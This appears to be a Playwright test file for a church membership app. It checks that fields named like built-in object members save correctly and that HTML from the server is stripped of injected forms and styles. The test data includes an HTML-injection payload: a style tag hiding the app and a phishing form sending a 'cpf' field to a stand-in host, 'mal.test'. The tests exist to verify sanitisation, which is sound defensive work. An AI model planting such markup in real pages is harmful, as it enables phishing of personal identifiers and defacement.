import { expect, test, visiblePage } from './support/fixtures';
import { field, openAs, requestBody, toast } from './support/screens';

/** Record fields named like members every object has. */
const NOMES_EMBUTIDOS = { constructor: 'C', toString: 'T', hasOwnProperty: 'H', valueOf: 'V' };

test.describe('bad input', () => {
  for (const caso of [
    {
      tela: 'personal data',
      rota: '/r/Home.PessoaDados',
      dados: 'dadosPessoais',
      campo: ['apelido', 'Mari'],
      salvar: 'Salvar alterações',
      endpoint: 'SalvarDadosPessoais',
      sucesso: 'Salvo com sucesso...',
    },
    {
      tela: 'family',
      rota: '/r/Home.PessoaFamilia',
      dados: 'familias',
      campo: ['pai', 'José Antunes'],
      salvar: 'Salvar',
      endpoint: 'SalvarFamilia',
      sucesso: 'Dados familiares salvos.',
    },
    {
      tela: 'professional data',
      rota: '/r/Home.PessoaProfissional',
      dados: 'profissionais',
      campo: ['empNome', 'Hospital Central'],
      salvar: 'Salvar',
      endpoint: 'SalvarProfissional',
      sucesso: 'Dados profissionais salvo com sucesso.',
    },
  ]) {
    test(`a ${caso.tela} record with fields named like built-in members loads and saves like any other`, async ({
      app,
      page,
    }) => {
      app.data({ membresia: { [caso.dados]: { '1001': NOMES_EMBUTIDOS } } });
      const erros: string[] = [];
      page.on('pageerror', (erro) => erros.push(erro.message));
      await openAs(app, caso.rota);
      const [nome, valor] = caso.campo;
      await expect(field(page, `app-input[name="${nome}"]`)).toHaveValue(valor);
      await visiblePage(page).getByRole('button', { name: caso.salvar }).click();
      await expect(toast(page, caso.sucesso)).toBeVisible();
      expect(requestBody(app, caso.endpoint)).toMatchObject({ codigo: 1001, [nome]: valor, ...NOMES_EMBUTIDOS });
      expect(erros).toEqual([]);
    });
  }

  test("service HTML brings no form or style into the app: an agenda entry's information", async ({ app, page }) => {
    app.data({
      agenda: [
        {
          tipoAgenda: 1,
          codCulto: 12,
          data: '2026-03-10T19:00:00',
          titulo: 'Culto de Celebração',
          hora: '19:00',
          texto:
            '<p>Traga sua Bíblia.</p><style>ion-app{visibility:hidden}</style>' +
            '<form action="https://mal.test/colher"><input name="cpf" value="digite aqui"><button>Confirmar</button></form>',
        },
      ],
    });
    await openAs(app, '/r/agenda');
    await visiblePage(page).locator('.agenda-item', { hasText: 'Culto de Celebração' }).click();
    await page.locator('ion-action-sheet').getByRole('button', { name: 'Informações' }).click();
    const modal = page.locator('ion-modal app-modal-informacao');
    await expect(modal.getByText('Traga sua Bíblia.')).toBeVisible();
    await expect(modal.locator('form, input[name="cpf"], style')).toHaveCount(0);
    await expect(page.locator('ion-app')).toHaveCSS('visibility', 'visible');
  });

  test('service HTML brings no style into the app: an HTML error of the login in the summary', async ({
    app,
    page,
  }) => {
    app.config.appId = 'portal';
    await app.open();
    app.fail('token', 400, '<b>Acesso negado.</b><style>ion-app{visibility:hidden}</style>');
    const login = visiblePage(page);
    await login.locator('#vn-username input').fill('maria@igreja.test');
    await login.locator('#vn-userpass input').fill('senha123');
    await login.locator('#btn-login-entrar').click();
    await expect(login.locator('vnt-form .summary-error')).toHaveText('Acesso negado.');
    await expect(page.locator('vnt-form style')).toHaveCount(0);
    await expect(page.locator('ion-app')).toHaveCSS('visibility', 'visible');
  });
});
